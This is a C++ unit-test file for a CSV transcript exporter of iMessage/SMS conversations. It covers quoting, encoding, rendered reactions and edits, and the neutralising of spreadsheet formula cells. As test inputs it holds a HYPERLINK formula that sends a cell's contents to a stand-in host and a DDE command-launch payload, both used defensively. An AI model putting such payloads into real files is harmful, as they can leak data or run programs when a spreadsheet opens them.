/*
 * Tests export_csv, the CSV transcript writer: the exact bytes of a small table, how cells a
 * spreadsheet would run as formulas are turned into text, and, when a ConversationModel is passed,
 * how reactions, edits, unsends and attachments are written in words. Each test fills a
 * ConversationFixture, reads its messages back, keeps them through filter_messages and writes
 * conversation.csv into the fixture's home before reading the bytes back.
 */
#include "contacts/contact_lookup.h"
#include "export_fixture.h"
#include "exporter/csv_export.h"

#include <gtest/gtest.h>

namespace qb {
namespace {

using test::apple_ns;

// Three rows: a text with a comma, quotes, a newline and an emoji, a sent message, and a reaction
// with no date and no text.
TEST(ExportCsv, RowsQuotingNotesAndSpreadsheetEncoding) {
    test::ConversationFixture f;
    f.add(QStringLiteral("Hello, \"friend\"\nsecond line \U0001F600"), apple_ns(2024, 3, 5, 16, 7, 12), false,
          f.ann, QStringLiteral("subjects are not in the table"));
    f.add(QStringLiteral("sent"), apple_ns(2024, 7, 4, 9, 0, 0), true, f.ann);
    // No date and no text, so its row has an empty DateTime cell, comes first in the file and gets
    // the metadata placeholder.
    f.add_spec({.handle_id = f.bob,
                .associated_message_type = 2000,
                .balloon_bundle_id = QStringLiteral("com.apple.messages.URLBalloonProvider")});
    const auto messages = f.messages();
    const auto kept = filter_messages(messages, f.open());

    ContactLookup contacts;
    contacts.add(QStringLiteral("+15551230001"), QStringLiteral("Ann \u00c9lise"));
    const QString path = f.home.file(QStringLiteral("conversation.csv"));
    // Replaced entirely: the expected bytes below contain nothing of it.
    test::write_file(path, "an older file");
    export_csv(path, kept, &contacts);
    // A UTF-8 byte order mark, CRLF row ends, and a quoted message whose inner quotes are doubled
    // while its embedded line break stays a bare LF; the subject is not written.
    const QByteArray expected =
        "\xEF\xBB\xBF"
        "DateTime,Direction,Contact,Message\r\n"
        ",Them,bob@example.com,[iMessage reaction or message-action metadata; no standalone "
        "text was stored.]\r\n"
        "2024-03-05 16:07:12 -0500,Them,Ann \xC3\x89lise (+15551230001),\"Hello, \"\"friend\"\"\n"
        "second line \xF0\x9F\x98\x80\"\r\n"
        "2024-07-04 09:00:00 -0400,Me,Ann \xC3\x89lise (+15551230001),sent\r\n";
    EXPECT_EQ(test::read_file(path), expected);

    // Without a lookup the handle stands alone, as text: a leading "+" would make it a formula.
    export_csv(path, {kept[1]}, nullptr);
    EXPECT_TRUE(test::read_file(path).endsWith(
        "2024-03-05 16:07:12 -0500,Them,'+15551230001,\"Hello, \"\"friend\"\"\n"
        "second line \xF0\x9F\x98\x80\"\r\n"));
    // A folder that does not exist makes the export throw Error.
    EXPECT_THROW(export_csv(f.home.file(QStringLiteral("no/such/folder/x.csv")), kept, nullptr), Error);
}

// A spreadsheet runs a cell that begins like a formula when the examiner opens the file: a link, or a
// program through DDE, sent in a message. Such cells are written as text.
TEST(ExportCsv, CellsThatASpreadsheetWouldRunAreWrittenAsText) {
    // Each text with the exact cell it must become: the apostrophe is added first and the result
    // is then quoted if it needs it, as the HYPERLINK case shows; text that already begins with an
    // apostrophe, or has = only later, is left alone.
    const struct {
        QString text;
        QByteArray cell;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://x.test/?\"&A1,\"open\")"),
         "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
        {QStringLiteral("+cmd|' /C calc'!A0"), "'+cmd|' /C calc'!A0"},
        {QStringLiteral("-2+3"), "'-2+3"},
        {QStringLiteral("@SUM(1)"), "'@SUM(1)"},
        {QStringLiteral("a = b"), "a = b"},
        {QStringLiteral("'quoted'"), "'quoted'"},
    };
    test::ConversationFixture f;
    for (const auto& c : cases) {
        f.add(c.text, apple_ns(2024, 3, 5, 16, 7, 12), false, f.ann);
    }
    ContactLookup contacts;
    // A contact name that itself begins with =, so every row's contact cell needs the apostrophe
    // too.
    contacts.add(QStringLiteral("+15551230001"), QStringLiteral("=Mallory"));
    const QString path = f.home.file(QStringLiteral("conversation.csv"));
    const auto messages = f.messages();
    // Every row's contact cell begins with "=" here, and four of the six messages are formulas.
    EXPECT_EQ(export_csv(path, filter_messages(messages, f.open()), &contacts), 6 + 4);
    // Splitting on LF gives the header, six rows and an empty piece after the final CRLF; each row
    // keeps its trailing CR.
    const QList<QByteArray> rows = test::read_file(path).split('\n');
    ASSERT_EQ(rows.size(), 8);
    for (size_t i = 0; i < std::size(cases); ++i) {
        EXPECT_EQ(rows[static_cast<qsizetype>(i) + 1],
                  "2024-03-05 16:07:12 -0500,Them,'=Mallory (+15551230001)," + cases[i].cell + '\r')
            << cases[i].text.toStdString();
    }
    // A tab or a carriage return in front makes a formula too; a space does not.
    EXPECT_EQ(_spreadsheet_text(QStringLiteral("\t=1")), QStringLiteral("'\t=1"));
    EXPECT_EQ(_spreadsheet_text(QStringLiteral("\r=1")), QStringLiteral("'\r=1"));
    EXPECT_EQ(_spreadsheet_text(QStringLiteral(" =1")), QStringLiteral(" =1"));
    EXPECT_EQ(_spreadsheet_text(QString()), QString());
    // The note names the count and the file, and points to the HTML transcript for the unchanged
    // text.
    EXPECT_EQ(
        _spreadsheet_note(13),
        QStringLiteral("13 cell(s) of conversation.csv began with =, +, - or @ and were written with an "
                       "apostrophe in front, so that a spreadsheet shows them as text instead of "
                       "running them as formulas; the HTML transcript keeps the exact text."));
}

} // namespace
} // namespace qb

namespace qb {
namespace {

// Shown with relations, the table keeps one row per message and says in words what a row did.
TEST(ExportCsv, RelationsInWords) {
    test::ConversationFixture f(test::SmsSchema::Ios18);
    // Times on one morning, one minute apart; t is at(0) in whole seconds, the unit the edit
    // history entries below are given in.
    const auto at = [](int minute) { return apple_ns(2024, 5, 3, 9, minute); };
    const double t = static_cast<double>(at(0) / 1000000000LL);
    const qint64 trail = f.add(QStringLiteral("Found the trail"), at(0), false, f.ann);
    // 101 characters, one more than the quoted preview keeps, so its preview is 100 x followed by
    // an ellipsis.
    const qint64 longer = f.add(QString(101, u'x'), at(1), false, f.ann);
    // Two object replacement characters standing for attachments.
    const qint64 files = f.add(QStringLiteral("\uFFFC\uFFFC"), at(2), false, f.ann);
    f.attach(files, {QStringLiteral("~/Library/SMS/Attachments/a.jpg"), QStringLiteral("image/jpeg"),
                     QStringLiteral("a.jpg"), 1});
    f.attach(files, {QStringLiteral("~/Library/SMS/Attachments/b.mov"), {}, {}, 1});
    // A plugin payload attachment: the preview of this message names only a.jpg and b.mov, and
    // b.mov's name comes from its path since it has no transfer name.
    f.attach(files, {QStringLiteral("~/x.pluginPayloadAttachment"), {}, {}, 1});
    // A reaction points at its target as p:0/ followed by the target's guid.
    const auto target = [&](qint64 message) { return QStringLiteral("p:0/") + f.guid(message); };
    // Each spec with the Message cell it must produce. Here the 2000-range types add a reaction or
    // sticker and the 3000-range types remove one; a target not in the database falls back to the
    // row's own text or to a sentence saying so, and a malformed target gets the generic
    // placeholder; an edit lists earlier versions with their times; an unsent message says when
    // only if a retraction date exists.
    const struct {
        test::SmsMessageSpec spec;
        const char* cell;
    } rows[] = {
        {{.associated_message_type = 2000, .associated_message_guid = target(trail)},
         "[Loved \u201CFound the trail\u201D]"},
        {{.associated_message_type = 2003, .associated_message_guid = target(longer)},
         "[Laughed at \u201C%100x\u2026\u201D]"},
        {{.associated_message_type = 2006,
          .associated_message_guid = target(trail),
          .associated_message_emoji = QStringLiteral("\U0001F525")},
         "[\U0001F525 \u201CFound the trail\u201D]"},
        {{.associated_message_type = 2007, .associated_message_guid = target(trail)}, "[Sticker]"},
        {{.associated_message_type = 3000, .associated_message_guid = target(trail)},
         "[Removed a heart from \u201CFound the trail\u201D]"},
        {{.associated_message_type = 3006,
          .associated_message_guid = target(trail),
          .associated_message_emoji = QStringLiteral("\U0001F525")},
         "[Removed \U0001F525 from \u201CFound the trail\u201D]"},
        {{.associated_message_type = 2004, .associated_message_guid = target(files)},
         "[Emphasized \u201C[Attachment: a.jpg, b.mov]\u201D]"},
        {{.text = QStringLiteral("Liked \u201CBring the bear spray\u201D"),
          .associated_message_type = 2001,
          .associated_message_guid = QStringLiteral("p:0/GONE")},
         "[Liked \u201CBring the bear spray\u201D]"},
        {{.associated_message_type = 2000, .associated_message_guid = QStringLiteral("p:0/GONE")},
         "[Loved a message that is not in this backup]"},
        {{.associated_message_type = 2000, .associated_message_guid = QStringLiteral("p:?/x")},
         "[iMessage reaction or message-action metadata; no standalone text was stored.]"},
        {{.text = QStringLiteral("at 7:30"),
          .message_summary_info = test::message_summary_info({{0,
                                                               {{QStringLiteral("at 7"), t},
                                                                {QStringLiteral("at 8"), t + 60},
                                                                {QStringLiteral("at 7:30"), t + 90}}}}),
          .date_edited = at(1) + 30000000000LL},
         "at 7:30 [edited; earlier: \u201Cat 7\u201D at 2024-05-03 09:00:00 -0400; \u201Cat 8\u201D at "
         "2024-05-03 "
         "09:01:00 -0400]"},
        {{.message_summary_info = test::message_summary_info({}, {0}), .date_retracted = at(5)},
         "[Unsent at 2024-05-03 09:05:00 -0400]"},
        {{.text = QStringLiteral("the map stays"),
          .message_summary_info = test::message_summary_info({}, {0})},
         "the map stays [Unsent]"},
        {{.text = QStringLiteral(" \uFFFC ")}, "[Attachment]"},
    };
    // Every row is sent by bob at the same minute, after the three messages from ann.
    for (const auto& row : rows) {
        test::SmsMessageSpec spec = row.spec;
        spec.date = at(30);
        spec.handle_id = f.bob;
        f.add_spec(spec);
    }
    // The model is built from the related messages, then loads attachments and resolves relations,
    // in that order, before the export uses it.
    const auto messages = f.related_messages();
    ConversationModel model(messages);
    model.load_attachments(f.open());
    model.resolve_relations();
    const auto kept = filter_messages(messages, f.open());
    const QString path = f.home.file(QStringLiteral("conversation.csv"));
    export_csv(path, kept, nullptr, &model);
    QStringList cells;
    // mid(4) skips the header and ann's three rows; each kept line is cut after the sender fields
    // and loses its trailing CR.
    for (const QByteArray& line : test::read_file(path).split('\n').mid(4)) {
        if (!line.isEmpty()) {
            cells << QString::fromUtf8(line.mid(line.indexOf(",Them,bob@example.com,") + 22).chopped(1));
        }
    }
    QStringList expected;
    for (const auto& row : rows) {
        QString cell = QString::fromUtf8(row.cell);
        cell.replace(QStringLiteral("%100x"), QString(100, u'x'));
        // Only commas force quoting here, since the expected cells use curly quotes.
        expected << (cell.contains(u',') ? u'"' + cell + u'"' : cell);
    }
    EXPECT_EQ(cells, expected);
    // A number's leading "+" is written as text for spreadsheets.
    EXPECT_TRUE(test::read_file(path).contains(",Them,'+15551230001,\"[Attachment: a.jpg, b.mov]\"\r\n"));

    // Without the model the table is as it always was.
    export_csv(path, kept, nullptr);
    // Without the model the attachment message keeps its raw object replacement characters, here
    // as UTF-8 bytes.
    EXPECT_TRUE(test::read_file(path).contains(",Them,'+15551230001,\xEF\xBF\xBC\xEF\xBF\xBC\r\n"));
}

} // namespace
} // namespace qb
